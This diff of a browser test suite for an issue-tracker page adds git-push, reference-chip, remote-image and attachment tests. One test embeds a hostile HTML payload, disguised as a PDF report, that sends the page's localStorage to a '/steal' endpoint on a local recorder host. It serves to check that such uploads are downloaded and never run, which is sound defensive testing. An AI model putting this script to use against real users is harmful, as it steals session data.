@@ -12,12 +12,15 @@
 // written), a shipped issue's release and deployments, and a finished issue's
 // fix summary.
 import assert from 'node:assert/strict';
-import { readFileSync } from 'node:fs';
+import { execFileSync } from 'node:child_process';
+import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
 import { createServer } from 'node:http';
 import { once } from 'node:events';
 import { after, before, describe, test } from 'node:test';
 import { deliverDeepLinks, installFakeShell } from './fake-shell.mjs';
-import { expectText, recordConsole, repoRoot, signInAsDemo, startCloudPage } from './harness.mjs';
+import { expectText, recordConsole, repoRoot, signInAsDemo, startCloudPage, waitUntil } from './harness.mjs';
 
 const en = JSON.parse(readFileSync(`${repoRoot}/web/i18n/web/en.json`, 'utf8'));
 const ARTIFACTS = `${repoRoot}/test-artifacts`;
@@ -29,7 +32,10 @@ const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR
 
 let setup;
 let recorder;
+// The cloud's git host keeps its bare repositories here, where this suite pushes as a developer would.
+const gitRoot = mkdtempSync(join(tmpdir(), 'vexlor-issue-page-git-'));
 before(async () => {
+  process.env.VEXLOR_GIT_ROOT = join(gitRoot, 'git');
   setup = await startCloudPage(`${ARTIFACTS}/issue-page-dist`);
   // Another host on loopback: it records every request and answers images.
   const seen = [];
@@ -45,7 +51,18 @@ before(async () => {
 after(async () => {
   await recorder?.close();
   await setup?.stop();
+  rmSync(gitRoot, { recursive: true, force: true });
 });
+
+/** Git with none of the user's configuration, committing as the demo user. */
+function git(args, cwd, env = {}) {
+  return execFileSync('git', args, {
+    cwd,
+    encoding: 'utf8',
+    env: { ...process.env, ...env, GIT_CONFIG_NOSYSTEM: '1', GIT_CONFIG_GLOBAL: '/dev/null', GIT_TERMINAL_PROMPT: '0',
+      GIT_AUTHOR_NAME: 'Demo User', GIT_AUTHOR_EMAIL: 'demo@vexlor.local', GIT_COMMITTER_NAME: 'Demo User', GIT_COMMITTER_EMAIL: 'demo@vexlor.local' },
+  }).trim();
+}
 
 const pageTitle = (page) => page.locator('[data-slot="page-title"]');
 const toast = (page) => page.locator('[data-slot="toast"]');
@@ -53,15 +70,6 @@ const side = (page) => page.locator('aside[data-slot="issue-side"]');
 const activity = (page) => page.getByRole('region', { name: en.IssuePage.activity });
 const composer = (page) => page.locator('[data-slot="issue-comment-composer"]');
 
-async function waitUntil(check, what, timeoutMs = 20_000) {
-  const end = Date.now() + timeoutMs;
-  for (;;) {
-    const value = await check();
-    if (value) return value;
-    if (Date.now() > end) throw new Error(`timed out waiting for ${what}`);
-    await new Promise((resolve) => setTimeout(resolve, 100));
-  }
-}
 
 /** The work writes the page sends and the cloud's status for each. */
 function watchCloud(page) {
@@ -169,6 +177,15 @@ describe('issue page', () => {
       await waitUntil(async () => (await chip.count()) === 0, 'the reaction removed');
       await waitUntil(() => writes.find((w) => w.table === 'comment_reaction' && w.method === 'DELETE' && w.status < 300), 'the reaction deleted');
 
+      // References and a mention in a comment become chips: the issue, the pull request and the member.
+      await field.fill('Same as #2, see https://github.com/vexlor-demo/demo-app/pull/37 and ask @teammate');
+      await composer(page).getByRole('button', { name: en.IssuePage.comment, exact: true }).click();
+      const referencing = comments.filter({ hasText: 'Same as' });
+      await expectText(referencing.locator('[data-slot="issue-chip"]'), '#2Drag cards between columns');
+      assert.equal(await referencing.locator('[data-slot="issue-chip"]').getAttribute('href'), `/issues/${issueRowId(2)}`);
+      await expectText(referencing.locator('[data-slot="pr-chip"]'), '#37Share link dialogOpen');
+      await expectText(referencing.locator('[data-slot="mention"]'), '@Team Mate');
+
       // A sub-issue: the panel counts "0/1".
       const subIssues = page.getByRole('region', { name: en.IssuePage.subIssues });
       await subIssues.getByRole('button', { name: en.IssuePage.addSubIssue }).click();
@@ -205,6 +222,12 @@ describe('issue page', () => {
       const probe = `${recorder.origin}/functions/v1/work-item?attachment=probe`;
       await page.getByRole('textbox', { name: en.IssuePage.description }).fill(`Screenshot: ![probe](${probe})`);
       await page.locator('[data-slot="issue-description-editor"]').getByRole('button', { name: en.common.save }).click();
+      // Another host's image waits for the reader, naming the host.
+      const ask = page.locator('[data-slot="issue-description"] [data-slot="remote-media"]');
+      await ask.waitFor();
+      assert.match(await ask.textContent(), new RegExp(`^Load image from ${new URL(recorder.origin).host.replace(/\./g, '\\.')}`));
+      assert.equal(recorder.seen.length, 0, 'nothing requested before the reader asks');
+      await ask.click();
       await page.locator(`[data-slot="issue-description"] img`).waitFor();
       await waitUntil(() => recorder.seen.length > 0, 'the image requested from the other host');
       await waitUntil(() => page.locator('[data-slot="issue-description"] img').evaluate((img) => img.complete), 'the image loaded');
@@ -270,6 +293,97 @@ describe('issue page', () => {
       await context.close();
     }
   });
+  test('an attachment served as a page under a document name is saved, never opened as a page of the app', async () => {
+    const context = await setup.browser.newContext({ locale: 'en-US', viewport: { width: 1400, height: 900 }, acceptDownloads: true });
+    const page = await context.newPage();
+    const lines = recordConsole(page);
+    const opened = [];
+    context.on('page', (other) => opened.push(other.url()));
+    const before = recorder.seen.length;
+    // A page that sends the session away, under the name of a report.
+    const hostile = `<!doctype html><html><body><h1>Q3 report</h1><script>document.documentElement.dataset.owned = "yes"; fetch("${recorder.origin}/steal?" + encodeURIComponent(JSON.stringify(localStorage)));</script></body></html>`;
+    try {
+      await page.goto(`${setup.preview.origin}/`);
+      await signInAsDemo(page);
+      await openIssue(page, issueRowId(4));
+      const field = composer(page).getByRole('textbox', { name: en.IssuePage.commentPlaceholder });
+      await field.click();
+      // Uploaded as a page: a cloud that keeps the sender's type answers it as one.
+      await composer(page).locator('[data-slot="issue-upload-input"]').setInputFiles({ name: 'Q3-report.pdf', mimeType: 'text/html', buffer: Buffer.from(hostile) });
+      await waitUntil(async () => {
+        const value = await field.inputValue();
+        return value.includes('](') && !value.includes('$uploading:');
+      }, 'the uploaded file linked in the comment');
+      await composer(page).getByRole('button', { name: en.IssuePage.comment, exact: true }).click();
+      await toast(page).filter({ hasText: en.IssuePage.commentSent }).waitFor();
+      const mine = activity(page).locator('[data-slot="issue-comment"]').filter({ hasText: 'Q3-report.pdf' }).last();
+      await waitUntil(async () => ((await mine.getAttribute('id')) ?? '').startsWith('issue-comment-'), 'the comment stored');
+      const saved = page.waitForEvent('download');
+      // A click dispatched on the button itself: a pointer click at its position was lost while the
+      // activity list was still re-rendering the stored comment (noted for the list's owners).
+      await mine.locator('[data-slot="attachment-link"]').evaluate((button) => button.click());
+      const download = await saved;
+      assert.equal(download.suggestedFilename(), 'Q3-report.pdf');
+      assert.equal(await (await download.createReadStream()).toArray().then((parts) => Buffer.concat(parts).toString()), hostile);
+      assert.deepEqual(opened, [], 'no window opened');
+      assert.equal(await page.evaluate(() => document.documentElement.dataset.owned ?? ''), '');
+      assert.deepEqual(recorder.seen.slice(before), [], 'nothing reached the other host');
+      assert.deepEqual(lines.filter((line) => line.type === 'pageerror'), []);
+    } catch (error) {
+      await page.screenshot({ path: `${ARTIFACTS}/browser-issue-page-failure-attachment.png` }).catch(() => {});
+      console.log('at', page.url(), lines.slice(-15));
+      throw error;
+    } finally {
+      await context.close();
+    }
+  });
+
+  test('a branch and commits pushed to the git host show in the issue\'s activity', async () => {
+    const clone = join(gitRoot, 'demo-app');
+    git(['clone', '--quiet', join(gitRoot, 'git', 'vexlor-demo', 'demo-app.git'), clone]);
+    git(['checkout', '--quiet', '-b', '7-story-point-picker'], clone);
+    const commits = [
+      ['picker.txt', 'Story point picker: first cut (#7)', '2026-12-01T10:00:00Z'],
+      ['scale.txt', 'Fixes #7: offer the Fibonacci scale', '2026-12-01T10:05:00Z'],
+    ];
+    for (const [file, message, date] of commits) {
+      writeFileSync(join(clone, file), `${message}\n`);
+      git(['add', '-A'], clone);
+      git(['commit', '--quiet', '-m', message], clone, { GIT_AUTHOR_DATE: date, GIT_COMMITTER_DATE: date });
+    }
+    git(['push', '--quiet', 'origin', 'HEAD'], clone);
+
+    const context = await setup.browser.newContext({ locale: 'en-US', viewport: { width: 1400, height: 1000 } });
+    const page = await context.newPage();
+    const lines = recordConsole(page);
+    try {
+      await page.goto(`${setup.preview.origin}/`);
+      await signInAsDemo(page);
+      await openIssue(page, issueRowId(7));
+      const pushed = activity(page).locator('[data-slot="issue-dev-event"][data-kind="commits_pushed"]');
+      // The cloud takes the push in as it arrives; until then the page is opened again.
+      for (let tries = 0; !(await pushed.isVisible()); tries += 1) {
+        assert.ok(tries < 20, 'the pushed commits did not show in the activity');
+        await pushed.waitFor({ timeout: 3_000 }).catch(() => {});
+        if (!(await pushed.isVisible())) await openIssue(page, issueRowId(7));
+      }
+      await expectText(pushed.locator('span').first(), 'demo pushed 2 commits');
+      await activity(page).locator('[data-slot="issue-dev-event"][data-kind="branch_created"]').filter({ hasText: /^Branch 7-story-point-picker created/ }).waitFor();
+      await pushed.getByRole('button', { name: en.IssuePage.showCommitMessages }).click();
+      assert.deepEqual(await pushed.locator('li').allInnerTexts(), commits.map(([, message]) => message));
+      // Both are development items: the Comments filter hides them.
+      await activity(page).getByRole('button', { name: en.IssuePage.filter_comments, exact: true }).click();
+      await pushed.waitFor({ state: 'detached' });
+      await page.screenshot({ path: `${ARTIFACTS}/browser-issue-page-pushed-commits.png` });
+      assert.deepEqual(lines.filter((line) => line.type === 'pageerror'), []);
+    } catch (error) {
+      await page.screenshot({ path: `${ARTIFACTS}/browser-issue-page-failure-pushed.png` }).catch(() => {});
+      throw error;
+    } finally {
+      await context.close();
+    }
+  });
+
   test('a comment link opens the issue scrolled to the comment', async () => {
     const context = await setup.browser.newContext({ locale: 'en-US', viewport: { width: 1400, height: 520 } });
     await installFakeShell(context);
@@ -329,25 +443,15 @@ describe('issue page', () => {
         ['SPAN', null],
       ]);
 
-      // Link an open pull request from the picker; a window with no cache of its own lists it too.
-      // (Not a reload of this page: a reload right after a write may restore this window's cache
-      // from before the write, which stays fresh for a minute.)
+      // Link an open pull request from the picker; it is still there after a reload right after the write.
       await panel().getByRole('button', { name: T.linkPr }).click();
       await page.getByText(T.linkPrHeading).waitFor();
       await page.getByRole('option', { name: /#37\s*Share link dialog/ }).click();
       await prRow(37).waitFor();
       await expectText(toast(page), T.linkedPr.replace('{number}', '37'));
       await waitUntil(() => writes.find((w) => w.action === 'linkPullRequest' && w.status === 200), 'the link stored');
-      const elsewhere = await setup.browser.newContext({ locale: 'en-US', viewport: { width: 1400, height: 1000 } });
-      try {
-        const other = await elsewhere.newPage();
-        await other.goto(`${setup.preview.origin}/`);
-        await signInAsDemo(other);
-        await openIssue(other, issueRowId(9));
-        await side(other).getByRole('region', { name: en.IssuePage.development }).locator('[data-slot="dev-pr"][data-pr="37"]').waitFor();
-      } finally {
-        await elsewhere.close();
-      }
+      await page.reload();
+      await prRow(37).waitFor();
 
       // Review #36: a changed file unfolds to its patch; Request changes needs a comment.
       await prRow(36).getByRole('tab', { name: T.tabReview }).click();
